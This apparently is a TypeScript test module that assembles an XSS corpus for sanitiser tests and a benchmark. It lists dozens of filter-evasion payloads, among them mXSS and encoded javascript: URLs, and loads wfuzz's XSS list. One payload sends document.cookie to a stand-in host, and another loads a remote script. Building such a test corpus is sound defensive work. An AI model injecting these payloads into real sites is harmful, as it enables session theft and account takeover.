// The XSS corpus of the hostile-markup checks: wfuzz's XSS list (when Debian's wfuzz is installed)
// and the classic filter-evasion forms. Used by the hostile benchmark and the server's sanitiser tests.
import { spawnSync } from 'node:child_process';
import { readFileSync } from 'node:fs';

/** Forms the list lacks: event handlers, script URLs, frames, styles, SVG and MathML, forms, mXSS. */
export const CLASSIC = [
  `<img src=x onerror="alert('img-onerror')">`,
  `<IMG SRC=x OnErRoR=alert('mixed-case')>`,
  `<img src=x onerror=&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>`,
  '<img src=x onerror=`alert(1)`>',
  `<img src="x" onerror  =  "alert(1)" >`,
  `<img/src=x/onerror=alert(1)>`,
  `<svg onload="alert('svg-onload')">`,
  `<svg><script>alert('svg-script')</script></svg>`,
  `<svg><animate onbegin=alert(1) attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=alert(1)>`,
  `<svg><a xlink:href="javascript:alert(1)"><text x=20 y=20>XSS</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x"/></svg>`,
  `<a href="javascript:alert('js-link')">点我</a>`,
  `<a href="JaVaScRiPt:alert(1)">点我</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">点我</a>`,
  `<a href="java&#x09;script:alert(1)">点我</a>`,
  `<a href="&#x20;javascript:alert(1)">点我</a>`,
  `<a href="vbscript:msgbox(1)">点我</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>`,
  `<a href="#" onclick="alert('onclick')">点我</a>`,
  `<div onmouseover="alert('hover')">悬停</div>`,
  `<iframe srcdoc="<script>parent.alert('srcdoc')</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=alert(1)&gt;"></iframe>`,
  `<iframe src="javascript:alert('iframe-js')"></iframe>`,
  `<iframe src="data:text/html,<script>alert(1)</script>"></iframe>`,
  `<object data="javascript:alert(1)"></object>`,
  `<embed src="javascript:alert(1)">`,
  `<style>@import 'javascript:alert(1)';</style>`,
  `<style>body{background:url("javascript:alert(1)")}</style><p>x</p>`,
  `<div style="background:url(javascript:alert(1))">样式</div>`,
  `<div style="width:expression(alert(1))">样式</div>`,
  `<link rel="stylesheet" href="javascript:alert(1)">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert('mxss')>`,
  `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=alert(1)>">`,
  `<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">点</maction></math>`,
  `<form><button formaction="javascript:alert(1)">提交</button></form>`,
  `<form action="javascript:alert(1)"><input type="submit"></form>`,
  `<form id="f"></form><button form="f" formaction="javascript:alert(1)">X</button>`,
  `<isindex action="javascript:alert(1)" type="image">`,
  `<input onfocus="alert('autofocus')" autofocus>`,
  `<details open ontoggle="alert('toggle')">`,
  `<body onload="alert('body')">`,
  `<video><source onerror="alert('video')"></video>`,
  `<audio src=x onerror="alert('audio')"></audio>`,
  `<marquee onstart="alert(1)">走马灯</marquee>`,
  `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`,
  `<base href="javascript:alert(1)//">`,
  `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></noscript>`,
  `<scr<script>ipt>alert(1)</scr</script>ipt>`,
  `<<img src=x onerror=alert(1)//<`,
  `<template><img src=x onerror=alert(1)></template>`,
  `<select><style></select><img src=x onerror=alert(1)>`,
  `<textarea></textarea><img src=x onerror=alert(1)>`,
  `<title><img src=x onerror=alert(1)></title>`,
  `<xmp><img src=x onerror=alert(1)></xmp>`,
  `<!--<img src="--><img src=x onerror=alert(1)//">`,
  `<a href="https://example.invalid/" target="_blank" rel="opener">外链</a>`,
  `<script>alert('plain-script')</script>`,
  `<SCRIPT SRC="http://xss.invalid/x.js"></SCRIPT>`,
  `<img src="x" onerror="fetch('http://xss.invalid/'+document.cookie)">`,
];

/**
 * Returns the list's own lines first, then the decoded forms of those that decoding changes.
 * Without the package or a matching file the result is empty, not an error, so callers can still
 * work with CLASSIC alone.
 */
export function wfuzzXss(): string[] {
  const r = spawnSync('dpkg', ['-L', 'wfuzz'], { encoding: 'utf8' });
  // Takes the first installed path that ends in xss.txt, in upper or lower case. When dpkg is
  // absent the status is null, which leads to undefined just as a failed query does.
  const file = r.status === 0 ? r.stdout.split('\n').find((f) => /xss\.txt$/i.test(f)) : undefined;
  if (!file) return [];
  // Latin-1 accepts any byte, so a line that is not valid UTF-8 is still read without replacement
  // characters. Carriage returns are cut and blank lines dropped, but other spaces stay, as they
  // can be part of a vector.
  const lines = readFileSync(file, 'latin1')
    .split('\n')
    .map((l) => l.replace(/\r$/, ''))
    .filter((l) => l.trim());
  // The list writes its vectors for URLs; decoded, the same vectors reach the markup.
  const decoded = lines.flatMap((l) => {
    // decodeURIComponent throws on a malformed escape, such as the bare percent sign in
    // width=100%>. Caught per line, this costs only the decoded form; the raw line is already in
    // the result.
    try {
      const d = decodeURIComponent(l);
      // %3Cb%3E decodes to <b> and is added, while a plain <b> comes back unchanged and would only
      // repeat its raw line. Decoding happens once, so %253C yields %3C and not the bracket
      // itself.
      return d === l ? [] : [d];
    } catch {
      return [];
    }
  });
  // Duplicates are not removed: a list holding both %3Cb%3E and <b> gives <b> twice. Code that
  // counts results should not take the length for the number of distinct vectors.
  return [...lines, ...decoded];
}
